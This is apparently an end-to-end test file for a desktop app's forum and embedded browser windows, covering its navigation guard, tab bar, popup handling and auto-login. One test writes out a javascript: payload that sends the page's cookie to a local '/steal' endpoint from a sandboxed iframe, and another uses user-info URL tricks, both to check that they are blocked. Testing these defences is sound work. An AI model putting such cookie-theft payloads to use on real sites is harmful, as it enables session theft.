// The forum and in-app browser windows in the real program: opening, reuse, the navigation guard,
// the tab manager, window.open as a tab, the forum auto-login, and closing.
import { test, before, after, beforeEach } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { FORUM_PORT, FORUM_URL, SITE_URL, launchProgram, quietPeriod, until } from './lib/harness.mjs';
import { startSampleForum, LOGIN_PATH, CHECKIN_PATH } from '../../tools/sample-forum/forum.mjs';

const FORUM = FORUM_URL;
const USER_AGENT = `Tamel-Desktop-Browser/1.8.0 (+${SITE_URL}) Chrome/120.0.0.0`;
/** The program's log line for a page of the forum's host loaded in a window of `kind` ("[Browser]", "[Forum]"). */
const pageLoaded = (kind, path) => `${kind} Page loaded: ${FORUM}${path}, injecting tab manager\n`;

let app;
let forum;
let mainHandle;
let framing;

before(async () => {
  forum = await startSampleForum({ port: FORUM_PORT });
  framing = await startFramingServers();
  app = await launchProgram();
  mainHandle = await app.windowHandle();
});
// Each test starts with main alone, whatever the one before left open.
beforeEach(async () => {
  for (const windowLabel of ['forum', 'docs']) await invoke('close_window', { windowLabel });
  await otherWindows(0);
});
after(async () => {
  await app?.quit();
  app?.cleanUp();
  await forum?.close();
  framing?.close();
});

async function invoke(cmd, args = {}) {
  await app.switchToWindow(mainHandle);
  return app.invoke(cmd, args);
}

/** The handles of the windows besides main, once there are `count` of them. */
async function otherWindows(count) {
  return until(async () => {
    const handles = (await app.windowHandles()).filter((h) => h !== mainHandle);
    return handles.length === count ? handles : null;
  }, `${count} windows besides main`);
}

/** Runs `body` in the window `handle` once its page is `url` and has its tab bar. */
async function inWindow(handle, url, body = async () => {}) {
  await app.switchToWindow(handle);
  try {
    const ready = `return location.href === ${JSON.stringify(url)} && document.readyState === 'complete' && !!window.__tamelTabs`;
    // A probe that meets the page's unload is asked again on the next document.
    await until(() => app.execute(ready).catch(() => false), `${url} with its tab bar`).catch(async (error) => {
      const seen = await app.execute('return [location.href, document.readyState, !!window.__tamelTabs, history.length]').catch((e) => String(e));
      throw new Error(`${error.message}; the window shows ${JSON.stringify(seen)}`);
    });
    return await body();
  } finally {
    await app.switchToWindow(mainHandle);
  }
}

async function closeForum() {
  assert.deepEqual(await invoke('close_window', { windowLabel: 'forum' }), { ok: true, value: null });
  await otherWindows(0);
}

test('open_forum_window opens the forum with the browser agent and its tab bar, then reuses and focuses it', async () => {
  forum.reset();
  assert.deepEqual(await invoke('open_forum_window'), { ok: true, value: null });
  const [handle] = await otherWindows(1);
  const seen = await inWindow(handle, `${FORUM}/`, () =>
    app.execute(`return {
      agent: navigator.userAgent,
      tabs: window.__tamelTabs.getTabs().map((t) => [t.id, t.title]),
      bar: document.body.firstElementChild.id,
      back: document.getElementById('tamel-back-btn').disabled,
      size: [window.innerWidth, window.innerHeight],
    }`),
  );
  assert.equal(seen.agent, USER_AGENT);
  assert.deepEqual(seen.tabs, [['tab_1', 'Vorn 社区论坛']]);
  assert.equal(seen.bar, 'tamel-tab-bar');
  assert.equal(seen.back, true);
  assert.deepEqual(seen.size, [1200, 800]);
  const home = forum.requests().find((r) => r.path === '/');
  assert.equal(home.headers['user-agent'], USER_AGENT);
  assert.ok(app.stdout().includes(pageLoaded('[Browser]', '/')), app.stdout());

  assert.deepEqual(await invoke('forum_navigate', { url: `${FORUM}/thread/1` }), { ok: true, value: null });
  await inWindow(handle, `${FORUM}/thread/1`);
  assert.deepEqual(await invoke('open_forum_window'), { ok: true, value: null });
  await inWindow(handle, `${FORUM}/`);
  assert.equal((await otherWindows(1))[0], handle);
  assert.deepEqual(await invoke('forum_get_url'), { ok: true, value: `${FORUM}/` });

  assert.deepEqual(await invoke('open_checkin_page'), { ok: true, value: null });
  await inWindow(handle, FORUM + CHECKIN_PATH, async () => assert.equal(await app.execute('return document.title'), 'Daily check-in'));
  await closeForum();
});

test('the navigation guard keeps the window on the forum: other hosts and user-info tricks are refused', async () => {
  await invoke('open_forum_window');
  const [handle] = await otherWindows(1);
  await inWindow(handle, `${FORUM}/`);
  forum.reset();
  for (const url of [`${forum.otherUrl}/elsewhere`, `http://127.0.0.1.localhost:${FORUM_PORT}/`, `http://127.0.0.1@localhost:${FORUM_PORT}/x`]) {
    assert.deepEqual(await invoke('forum_navigate', { url }), { ok: true, value: null }, url);
  }
  await inWindow(handle, `${FORUM}/`, async () => {
    await app.execute('document.getElementById("other-link").click()');
    await quietPeriod(500);
    assert.equal(await app.execute('return location.href'), `${FORUM}/`);
  });
  assert.deepEqual(forum.requests().filter((r) => !r.headers.host.startsWith('127.0.0.1')), []);
  assert.deepEqual(await invoke('forum_get_url'), { ok: true, value: `${FORUM}/` });
  // A relative URL is refused by the parser and leaves the page alone.
  assert.deepEqual(await invoke('forum_navigate', { url: '/thread/1' }), {
    ok: false,
    error: 'relative URL without a base',
    errorType: 'string',
  });
  await closeForum();
});

test('window.open and _blank links become tabs of the same window; no native window opens', async () => {
  await invoke('open_forum_window');
  const [handle] = await otherWindows(1);
  await inWindow(handle, `${FORUM}/`, () => app.execute('document.getElementById("open-thread").click()'));
  await inWindow(handle, `${FORUM}/thread/3`, async () => {
    // The new document starts over with one tab.
    assert.deepEqual(await app.execute('return window.__tamelTabs.getTabs().map((t) => t.id)'), ['tab_1']);
  });
  // Loaded afresh each time: a page restored from the back-forward cache would keep its old tabs.
  await invoke('open_forum_window');
  await inWindow(handle, `${FORUM}/`, () => app.execute('document.getElementById("blank-link").click()'));
  await inWindow(handle, `${FORUM}/thread/2`);
  await invoke('open_forum_window');
  await inWindow(handle, `${FORUM}/`, async () => {
    // Another site gets its tab, but the guard keeps the page where it is.
    await app.execute('document.getElementById("open-other").click()');
    await quietPeriod(500);
    assert.equal(await app.execute('return location.href'), `${FORUM}/`);
    assert.deepEqual(await app.execute('return window.__tamelTabs.getTabs().map((t) => t.url)'), [`${FORUM}/`, `${forum.otherUrl}/popup`]);
    // A mailto: URL goes on to the native new-window handler, which only logs it: no tab could show it.
    const logStart = app.stdout().length;
    await app.execute('document.getElementById("open-mailto").click()');
    await until(() => app.stdout().slice(logStart).includes('[Browser] New window request intercepted: mailto:admin@example.org\n'), 'the mailto: request');
    assert.equal(await app.execute('return window.__opened'), null);
    await quietPeriod(300);
    assert.equal(await app.execute('return location.href'), `${FORUM}/`);
    assert.equal(await app.execute('return window.__tamelTabs.getTabs().length'), 2);
  });
  assert.equal((await otherWindows(1))[0], handle);
  assert.match(app.stdout(), /\[Browser\] New window request intercepted: mailto:admin@example\.org\n/);
  await closeForum();
});

const SECRET = 'embedder-secret-4711';
const escapeAttribute = (text) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');

/**
 * Two servers on the forum's host (so the guard lets their pages in), two origins apart by port:
 * `page` serves /embed, which holds a cookie of its own and a sandboxed frame, from `frame` or
 * inline (srcdoc); `frame` serves that frame and logs what it is asked. On the messages "open"
 * and "link" the frame asks for a javascript: URL that would send the page's cookie to `frame`,
 * by window.open and by a target=_blank link; on "popup" it opens a page of another site.
 */
async function startFramingServers() {
  const listen = (server) => new Promise((r) => server.listen(0, '127.0.0.1', () => r(`http://127.0.0.1:${server.address().port}`)));
  let frameHtml = '';
  let frameRequests = [];
  const frameServer = createServer((req, res) => {
    frameRequests.push(`${req.url} ${JSON.stringify(req.headers)}`);
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
    res.end(frameHtml);
  });
  const frameUrl = await listen(frameServer);
  const payload = `javascript:void(new Image().src='${frameUrl}/steal?c='+encodeURIComponent(document.cookie))`;
  const popupUrl = `${frameUrl.replace('127.0.0.1', 'localhost')}/popup`;
  frameHtml = `<!doctype html><a id="js-link" target="_blank" href="${payload}">link</a>
<script>
addEventListener('message', (event) => {
  if (event.data === 'open') window.open(${JSON.stringify(payload)});
  if (event.data === 'link') document.getElementById('js-link').click();
  if (event.data === 'popup') window.open(${JSON.stringify(popupUrl)});
  if (event.data === 'blank') window.open('about:blank');
});
parent.postMessage('frame-ready', '*');
</script>`;
  let pageRequests = [];
  const pageServer = createServer((req, res) => {
    pageRequests.push(req.url);
    const url = new URL(req.url, 'http://127.0.0.1');
    if (url.pathname === '/to-blank') {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
      res.end(TO_BLANK[url.searchParams.get('by')]);
      return;
    }
    const frame = url.searchParams.get('frame') === 'srcdoc' ? `srcdoc="${escapeAttribute(frameHtml)}"` : `src="${frameUrl}/frame"`;
    res.writeHead(200, {
      'Content-Type': 'text/html; charset=utf-8',
      'Cache-Control': 'no-store',
      'Set-Cookie': `embedder_secret=${SECRET}; Path=/embed`,
    });
    res.end(`<!doctype html><title>Embedding page</title>
<script>window.__frameReady = false; addEventListener('message', (e) => { if (e.data === 'frame-ready') window.__frameReady = true; });</script>
<iframe sandbox="allow-scripts allow-popups" ${frame}></iframe>`);
  });
  const pageUrl = await listen(pageServer);
  return {
    pageUrl,
    popupUrl,
    frameRequests: () => frameRequests.slice(),
    pageRequests: () => pageRequests.slice(),
    reset: () => {
      frameRequests = [];
      pageRequests = [];
    },
    close: () => {
      frameServer.close();
      pageServer.close();
    },
  };
}

/** Pages that send their window to about:blank once loaded, each its own way. */
const TO_BLANK = Object.fromEntries(
  Object.entries({
    script: `<script>addEventListener('load', () => { location.href = 'about:blank'; });</script>`,
    meta: `<meta http-equiv="refresh" content="0; url=about:blank">`,
    // An inline frame is of its page's origin, so it may send the top anywhere.
    frame: `<iframe srcdoc="<script>top.location.href = 'about:blank';</script>"></iframe>`,
  }).map(([by, leave]) => [by, `<!doctype html><title>To blank</title>${leave}`]),
);

// Counts every read of the page's cookie from here on, whoever reads it.
const COOKIE_TRAP = `const cookie = Object.getOwnPropertyDescriptor(Document.prototype, 'cookie');
  window.__cookieReads = 0;
  Object.defineProperty(document, 'cookie', {
    configurable: true,
    get() { window.__cookieReads++; return cookie.get.call(this); },
    set(value) { cookie.set.call(this, value); },
  });`;

test('a frame of another origin or inline runs no javascript: URL in the page nor blanks it; other sites still get their tab', async () => {
  const kinds = [
    ['[Browser]', 'docs', (url) => invoke('open_url_in_browser_window', { windowLabel: 'docs', url, title: 'Docs' })],
    [
      '[Forum]',
      'forum',
      async (url) => {
        await invoke('open_forum_with_login', { uid: '5', auth: 'x' });
        await inWindow((await otherWindows(1))[0], FORUM + LOGIN_PATH);
        return invoke('forum_navigate', { url });
      },
    ],
  ];
  for (const [kind, windowLabel, open] of kinds) {
    for (const frame of ['cross-origin', 'srcdoc']) {
      const what = `${kind} ${frame}`;
      framing.reset();
      const url = `${framing.pageUrl}/embed?frame=${frame}`;
      const logStart = app.stdout().length;
      assert.deepEqual(await open(url), { ok: true, value: null }, what);
      const [handle] = await otherWindows(1);
      await inWindow(handle, url, async () => {
        await until(() => app.execute('return window.__frameReady'), `${what}: the frame`);
        assert.equal(await app.execute('return document.cookie'), `embedder_secret=${SECRET}`);
        await app.execute(COOKIE_TRAP);
      });
      const log = () => app.stdout().slice(logStart);
      // One at a time: a later tab's navigation would cancel an earlier one still pending.
      for (const [message, line] of [
        // A tab for it would leave the window blank, without its bar.
        ['blank', 'about:blank'],
        ['open', 'javascript:void('],
        ['link', 'javascript:void('],
        ['popup', framing.popupUrl],
      ]) {
        const seenBefore = log().split(`${kind} New window request intercepted: ${line}`).length;
        await inWindow(handle, url, () => app.execute('document.querySelector("iframe").contentWindow.postMessage(arguments[0], "*")', [message]));
        await until(() => log().split(`${kind} New window request intercepted: ${line}`).length > seenBefore, `${what}: the ${message} request`);
        await quietPeriod(300);
      }
      const seen = await inWindow(handle, url, () =>
        app.execute('return { reads: window.__cookieReads, tabs: window.__tamelTabs.getTabs().map((t) => t.url) }'),
      );
      assert.deepEqual(framing.frameRequests().filter((r) => r.includes('/steal') || r.includes(SECRET)), [], what);
      assert.equal(seen.reads, 0, `${what}: the page's cookie was read`);
      // The other site's tab is there, its navigation refused by the guard.
      assert.deepEqual(seen.tabs, [url, framing.popupUrl], what);
      assert.deepEqual(await invoke('close_window', { windowLabel }), { ok: true, value: null });
      await otherWindows(0);
    }
  }
});

test('a page sending its window to about:blank once loaded is fetched once, and the window stays on about:blank', async () => {
  const kinds = [
    ['[Browser]', 'docs', (url) => invoke('open_url_in_browser_window', { windowLabel: 'docs', url, title: 'Docs' })],
    [
      '[Forum]',
      'forum',
      async (url) => {
        await invoke('open_forum_with_login', { uid: '5', auth: 'x' });
        await inWindow((await otherWindows(1))[0], FORUM + LOGIN_PATH);
        return invoke('forum_navigate', { url });
      },
    ],
  ];
  for (const [kind, windowLabel, open] of kinds) {
    for (const by of Object.keys(TO_BLANK)) {
      const what = `${kind} by ${by}`;
      const path = `/to-blank?by=${by}`;
      framing.reset();
      assert.deepEqual(await open(framing.pageUrl + path), { ok: true, value: null }, what);
      const [handle] = await otherWindows(1);
      await until(() => framing.pageRequests().includes(path), `${what}: the page`);
      await app.switchToWindow(handle);
      let shows;
      try {
        // The blank page the page sent the window to, loaded: the window's first, empty document
        // has no referrer.
        const blank = `return location.href === 'about:blank' && document.readyState === 'complete' && document.referrer === '${framing.pageUrl}/'`;
        await until(() => app.execute(blank).catch(() => false), `${what}: about:blank loaded`, 10_000);
        // A return to the page would have begun by now.
        await quietPeriod(500);
        shows = await app.execute('return location.href');
      } finally {
        await app.switchToWindow(mainHandle);
      }
      assert.deepEqual(framing.pageRequests(), [path], what);
      assert.equal(shows, 'about:blank', what);
      assert.deepEqual(await invoke('close_window', { windowLabel }), { ok: true, value: null });
      await otherWindows(0);
    }
  }
});

test('the forum auto-login posts uid and auth exactly as given, from a blank start page', async () => {
  forum.reset();
  const auth = `s3cr'et"\\</script>&=+%\u2028`;
  assert.deepEqual(await invoke('open_forum_with_login', { uid: '42', auth }), { ok: true, value: null });
  const [handle] = await otherWindows(1);
  await inWindow(handle, FORUM + LOGIN_PATH, async () => {
    assert.match(await app.execute('return document.getElementById("welcome").textContent'), /user 42/);
  });
  const post = await until(() => forum.requests().find((r) => r.method === 'POST'), 'the login post');
  assert.equal(post.path, LOGIN_PATH);
  assert.deepEqual(post.form, [['uid', '42'], ['auth', auth]]);
  assert.match(post.headers['content-type'], /^application\/x-www-form-urlencoded/);
  assert.equal(post.headers['user-agent'], USER_AGENT);
  const out = app.stdout();
  assert.ok(out.includes(pageLoaded('[Forum]', '/plugin.php?id=quil_core_api:tamel_login_to_bbs')), out);
  assert.doesNotMatch(out, /Page loaded: about:blank/);
  assert.ok(!out.includes('s3cr') && !app.stderr().includes('s3cr'), 'the auth value reached a log');

  // The login is kept in the shared profile; the reused window keeps its forum handlers.
  assert.deepEqual(await invoke('forum_navigate', { url: `${FORUM}/whoami` }), { ok: true, value: null });
  await inWindow(handle, `${FORUM}/whoami`, async () => {
    assert.match(await app.execute('return document.getElementById("cookie").textContent'), /forum_session=uid-42/);
  });
  assert.deepEqual(await invoke('open_forum_window'), { ok: true, value: null });
  await inWindow(handle, `${FORUM}/`);
  assert.ok(app.stdout().includes(pageLoaded('[Forum]', '/')), app.stdout());

  // A second login posts again from the page the window shows.
  assert.deepEqual(await invoke('open_forum_with_login', { uid: '7', auth: '' }), { ok: true, value: null });
  await until(() => forum.requests().filter((r) => r.method === 'POST').length === 2, 'the second post');
  assert.deepEqual(forum.requests().filter((r) => r.method === 'POST')[1].form, [['uid', '7'], ['auth', '']]);
  await closeForum();
});

test('the auto-login posts a U+0000 in uid and auth unchanged', async () => {
  forum.reset();
  const uid = 'a\u0000b';
  const auth = '\u0000s\u0000';
  assert.deepEqual(await invoke('open_forum_with_login', { uid, auth }), { ok: true, value: null });
  const [handle] = await otherWindows(1);
  await inWindow(handle, FORUM + LOGIN_PATH);
  const post = await until(() => forum.requests().find((r) => r.method === 'POST'), 'the login post');
  assert.deepEqual(post.form, [['uid', uid], ['auth', auth]]);
  await closeForum();
});

test('forum commands without the forum window, reload and close_window', async () => {
  const closed = { ok: false, error: '论坛窗口未打开', errorType: 'string' };
  assert.deepEqual(await invoke('forum_get_url'), closed);
  assert.deepEqual(await invoke('forum_navigate', { url: 'not a url' }), closed);
  assert.deepEqual(await invoke('forum_reload'), closed);
  assert.deepEqual(await invoke('close_window', { windowLabel: 'forum' }), { ok: true, value: null });

  await invoke('open_forum_window');
  const [handle] = await otherWindows(1);
  await inWindow(handle, `${FORUM}/`);
  await invoke('forum_navigate', { url: `${FORUM}/thread/8` });
  await inWindow(handle, `${FORUM}/thread/8`, () => app.execute('window.__marker = 1'));
  assert.deepEqual(await invoke('forum_reload'), { ok: true, value: null });
  await inWindow(handle, `${FORUM}/thread/8`, () => until(async () => (await app.execute('return window.__marker')) === null, 'a reload'));
  await closeForum();
  assert.deepEqual(await invoke('forum_get_url'), closed);
});

test('forum_go_back and forum_go_forward move through the window history', async () => {
  await invoke('open_forum_window');
  const [handle] = await otherWindows(1);
  await inWindow(handle, `${FORUM}/`);
  await invoke('forum_navigate', { url: `${FORUM}/thread/8` });
  await inWindow(handle, `${FORUM}/thread/8`);
  assert.deepEqual(await invoke('forum_go_back'), { ok: true, value: null });
  // Going back loads the page afresh, so its tab bar starts over with one tab.
  const tabs = await inWindow(handle, `${FORUM}/`, () => app.execute('return window.__tamelTabs.getTabs().map((t) => t.id)'));
  assert.deepEqual(tabs, ['tab_1']);
  assert.deepEqual(await invoke('forum_go_forward'), { ok: true, value: null });
  await inWindow(handle, `${FORUM}/thread/8`);
  await closeForum();
});

test('open_url_in_browser_window: a window per label, a parser error for a relative URL', async () => {
  assert.deepEqual(await invoke('open_url_in_browser_window', { windowLabel: 'docs', url: 'thread/1', title: 'Docs' }), {
    ok: false,
    error: 'relative URL without a base',
    errorType: 'string',
  });
  // Answered on the main thread, after whatever the refused call could have posted there.
  await invoke('forum_get_url');
  await otherWindows(0);
  assert.deepEqual(await invoke('open_url_in_browser_window', { windowLabel: 'docs', url: `${FORUM}/thread/9`, title: 'Docs' }), {
    ok: true,
    value: null,
  });
  const [handle] = await otherWindows(1);
  await inWindow(handle, `${FORUM}/thread/9`, () => app.execute('document.body.firstElementChild.id === "tamel-tab-bar"'));
  assert.ok(app.stdout().includes(pageLoaded('[Browser]', '/thread/9')), app.stdout());
  // forum_* steer only `forum`.
  assert.equal((await invoke('forum_get_url')).error, '论坛窗口未打开');
  assert.deepEqual(await invoke('close_window', { windowLabel: 'docs' }), { ok: true, value: null });
  await otherWindows(0);
});

test('a browser window whose start page the guard refuses stays empty', async () => {
  forum.reset();
  const url = `${forum.otherUrl}/thread/4`;
  assert.deepEqual(await invoke('open_url_in_browser_window', { windowLabel: 'docs', url, title: 'Docs' }), { ok: true, value: null });
  const [handle] = await otherWindows(1);
  await quietPeriod(500);
  await app.switchToWindow(handle);
  const shown = await app.execute('return { href: location.href, text: document.body ? document.body.textContent : "" }');
  await app.switchToWindow(mainHandle);
  assert.notEqual(shown.href, url);
  assert.equal(shown.text, '');
  assert.deepEqual(forum.requests(), []);
});

test('commands from the forum window itself are refused', async () => {
  await invoke('open_forum_window');
  const [handle] = await otherWindows(1);
  await inWindow(handle, `${FORUM}/`, async () => {
    assert.equal(await app.execute('return typeof window.__VORN_IPC__'), 'undefined');
  });
  await closeForum();
});
